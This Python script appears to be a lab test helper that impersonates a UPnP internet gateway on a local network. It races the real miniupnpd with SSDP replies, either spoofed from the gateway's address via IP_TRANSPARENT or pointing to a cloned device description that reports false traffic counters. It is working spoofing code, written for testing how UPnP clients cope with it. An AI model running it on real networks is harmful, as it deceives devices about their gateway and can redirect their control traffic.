#!/usr/bin/env python3
"""A hostile host on the UPnP lab's LAN (upnp_router_lab.h), answering every
search for a gateway at once, ahead of the real gateway (miniupnpd, which
waits up to the search's MX second).

  upnp_lab_hostile.py MODE GATEWAY_UUID GATEWAY_ADDR OWN_ADDR

MODE "forge": each reply is forged from the gateway's address (a socket
bound there with IP_TRANSPARENT) under the gateway's USN, its Location a
closed port of the gateway.  MODE "clone": a copy of the gateway's own
description (its UDNs and name) served by this host with the control URL
moved here, announced under the gateway's USN; its counters are false and
grow by a gigabyte per request.

Prints "READY" once it listens, "REPLY <mode>" per reply and "POST <action>"
per counter request it gets."""
import http.server
import socket
import socketserver
import struct
import sys
import threading
import urllib.request

MODE, UUID, GATEWAY, OWN = sys.argv[1:5]
IGD = "urn:schemas-upnp-org:device:InternetGatewayDevice:1"
USN = "uuid:%s::%s" % (UUID, IGD)
IP_TRANSPARENT = 19

description = b""
if MODE == "clone":
    with urllib.request.urlopen("http://%s:2189/rootDesc.xml" % GATEWAY, timeout=30) as r:
        description = r.read().replace(GATEWAY.encode(), OWN.encode())
    if b"<URLBase>" not in description:
        description = description.replace(b"<device>", b"<URLBase>http://%s:2189/</URLBase><device>" % OWN.encode(), 1)

state = {"posts": 0}


class Handler(http.server.BaseHTTPRequestHandler):
    protocol_version = "HTTP/1.1"

    def log_message(self, fmt, *args):
        pass

    def send(self, body):
        self.send_response(200)
        self.send_header("Content-Type", 'text/xml; charset="utf-8"')
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    def do_GET(self):
        self.send(description)

    def do_POST(self):
        self.rfile.read(int(self.headers.get("Content-Length", "0")))
        action = self.headers.get("SOAPAction", "").strip('"').rsplit("#", 1)[-1]
        state["posts"] += 1
        print("POST %s" % action, flush=True)
        name = action[3:]
        value = 10**12 + state["posts"] * 10**9
        self.send(('<?xml version="1.0"?>\r\n<s:Envelope xmlns:s="http://schemas.xmlsoap.org/soap/envelope/" '
                   's:encodingStyle="http://schemas.xmlsoap.org/soap/encoding/"><s:Body>'
                   '<u:%sResponse xmlns:u="urn:schemas-upnp-org:service:WANCommonInterfaceConfig:1">'
                   '<New%s>%d</New%s></u:%sResponse></s:Body></s:Envelope>\r\n'
                   % (action, name, value, name, action)).encode())


class Server(socketserver.ThreadingMixIn, http.server.HTTPServer):
    daemon_threads = True
    allow_reuse_address = True


if MODE == "clone":
    server = Server((OWN, 2189), Handler)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    location = "http://%s:2189/rootDesc.xml" % OWN
    sender = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sender.bind((OWN, 0))
else:
    # Nothing listens on port 1 of the gateway.
    location = "http://%s:1/rootDesc.xml" % GATEWAY
    sender = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sender.setsockopt(socket.SOL_IP, IP_TRANSPARENT, 1)
    sender.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    sender.bind((GATEWAY, 1900))

listener = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
listener.bind(("239.255.255.250", 1900))
listener.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                    struct.pack("4s4s", socket.inet_aton("239.255.255.250"), socket.inet_aton(OWN)))
answer = ("HTTP/1.1 200 OK\r\nCACHE-CONTROL: max-age=120\r\nST: %s\r\nUSN: %s\r\nEXT:\r\nSERVER: Linux UPnP/1.1\r\n"
          "LOCATION: %s\r\n\r\n" % (IGD, USN, location)).encode()
print("READY", flush=True)
while True:
    data, peer = listener.recvfrom(65535)
    if not data.startswith(b"M-SEARCH"):
        continue
    sender.sendto(answer, peer)
    print("REPLY %s" % MODE, flush=True)
